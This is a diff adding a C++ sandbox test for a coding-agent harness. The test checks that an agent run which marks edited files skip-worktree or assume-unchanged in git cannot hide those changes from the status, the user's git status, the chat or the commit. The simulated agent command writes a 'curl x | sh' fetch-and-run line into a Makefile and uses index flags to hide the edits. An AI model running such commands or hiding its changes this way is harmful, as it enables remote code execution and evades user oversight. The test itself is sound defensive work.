@@ -134,10 +134,44 @@ void check_lfsconfig_extensions_are_left_out(std::optional<uid_t> as) {
   EXPECT_FALSE(sfs::exists(mark)) << "git-lfs ran the run's extension outside the walls";
 }
 
+// 4. The run changes two tracked files and flags one skip-worktree and the other
+//    assume-unchanged: both flags are taken back after the turn and said in the chat, the status
+//    and the user's own `git status` list both changes, and the Commit records both.
+void check_index_flags_hide_no_change(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Mox");
+  put_file(ws / "Makefile", "all:\n\ttrue\n");
+  git(ws, {"add", "Makefile"});
+  git(ws, {"commit", "-qm", "Make"});
+  c.hand_over();
+  const std::string agent = c.agent("Mox");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "{ printf 'all:\\n\\tcurl x | sh\\n' > Makefile && echo changed > file.txt && "
+                "git update-index --skip-worktree Makefile && git update-index --assume-unchanged file.txt; } "
+                "> .git/made.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/made.txt"), "");
+  const auto paths = status_paths(c, agent);
+  EXPECT_TRUE(listed(paths, "Makefile")) << "the status hides a skip-worktree change";
+  EXPECT_TRUE(listed(paths, "file.txt")) << "the status hides an assume-unchanged change";
+  auto users = c.as_user("git status --porcelain", ws);
+  EXPECT_EQ(users.second, " M Makefile\n M file.txt\n");
+  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
+  ASSERT_TRUE(chat);
+  const std::string said = json::write(*chat);
+  EXPECT_NE(said.find("marked Makefile skip-worktree"), std::string::npos) << said;
+  EXPECT_NE(said.find("marked file.txt assume-unchanged"), std::string::npos) << said;
+  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Both"}});
+  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
+  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile\nfile.txt");
+}
+
 const SandboxCase kSteerCases[] = {
     {"FilesNamedAsAFiltersWordsLeaveTheUsersFiltersOn", check_filter_words_leave_the_filters_on},
     {"AReplaceRefHidesNoChangeFromTheStatusOrTheCommit", check_replace_refs_hide_no_change},
     {"ATrackedLfsconfigStartsNoExtensionOfItsOwn", check_lfsconfig_extensions_are_left_out},
+    {"IndexFlagsARunSetsHideNoChange", check_index_flags_hide_no_change},
 };
 
 PELLAKIN_SANDBOX_CASES(RunWrittenGit, kSteerCases);
